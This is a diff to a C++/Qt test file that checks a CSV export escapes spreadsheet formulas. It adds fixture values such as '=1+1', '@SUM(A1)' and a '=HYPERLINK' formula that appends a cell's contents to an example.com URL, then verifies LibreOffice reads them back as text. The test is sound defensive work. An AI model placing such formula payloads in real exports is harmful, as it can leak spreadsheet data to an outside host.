@@ -49,12 +49,31 @@ QList<QStringList> fixtureTickets()
     for (int c : {2, 3, 4, 5, 6, 8, 11})
         empty[c] = QString();
     empty[7] = QStringLiteral("5.3.2009");
-    return {plain, odd, empty};
+
+    QStringList formulas = ticket(QStringLiteral("4"), QStringLiteral("=1+1"));
+    formulas[2] = QStringLiteral("+7 912 345-67-89");
+    formulas[3] = QStringLiteral("-2+3");
+    formulas[4] = QStringLiteral("@SUM(A1)");
+    formulas[6] = QStringLiteral("=HYPERLINK(\"http://example.com/?\"&B2;\"Жми\")");
+    formulas[13] = QStringLiteral("+1+1");
+    formulas[14] = QStringLiteral("-");
+    return {plain, odd, empty, formulas};
 }
 
-QString cellOf(const QStringList &fields, int column)
+// The cells of the formula ticket as a spreadsheet shows them from the CSV: texts with the
+// apostrophe that keeps them from being computed.
+QStringList formulasReadBack()
 {
-    return fields[column];
+    QStringList cells = fixtureTickets().last();
+    for (int c : {1, 3, 4, 6, 13})
+        cells[c].prepend(u'\'');
+    return cells;
+}
+
+// What the CSV of ticket r reads back as, cell for cell.
+QString csvCellOf(const QList<QStringList> &tickets, qsizetype r, int column)
+{
+    return r == tickets.size() - 1 ? formulasReadBack()[column] : tickets[r][column];
 }
 
 } // namespace
@@ -94,9 +113,36 @@ private slots:
         for (qsizetype r = 0; r < tickets.size(); ++r) {
             for (int c = 0; c < tickets::kColumnCount; ++c) {
                 const Cell cell = rows[r + 1].value(c);
-                QCOMPARE(cell.text, cellOf(tickets[r], c));
+                QCOMPARE(cell.text, csvCellOf(tickets, r, c));
                 QCOMPARE(cell.type, cell.text.isEmpty() ? QString() : QStringLiteral("string"));
             }
+        }
+    }
+
+    // Opened as a spreadsheet opens a CSV by default, guessing each cell's type: nothing of
+    // the formula ticket is computed, and its phone and marks read as they were written.
+    void csvFormulasStayText()
+    {
+        testsupport::WorkingFolder folder;
+        QVERIFY(
+            testsupport::writeFile(QStringLiteral("base.dat"), registerOf(fixtureTickets(), 5)));
+        QCOMPARE(runTool({QStringLiteral("export"), QStringLiteral("--output"),
+                          QStringLiteral("tickets.csv")})
+                     .exitCode,
+                 0);
+        QString error;
+        const QString fods = libreoffice::convertToFlatOds(
+            folder.file(QStringLiteral("tickets.csv")), QStringLiteral("CSV:59,34,76,1"),
+            folder.path(), &error);
+        QVERIFY2(!fods.isEmpty(), qPrintable(error));
+        const QList<Sheet> sheets = libreoffice::readFlatOds(fods, &error);
+        QVERIFY2(error.isEmpty(), qPrintable(error));
+        const QList<Cell> row = sheets.first().rows.last();
+        QCOMPARE(row.value(1).text, QStringLiteral("'=1+1"));
+        const QStringList expected = formulasReadBack();
+        for (int c : {1, 2, 3, 4, 6, 13, 14}) {
+            QCOMPARE(row.value(c).text, expected[c]);
+            QCOMPARE(row.value(c).type, QStringLiteral("string"));
         }
     }
 
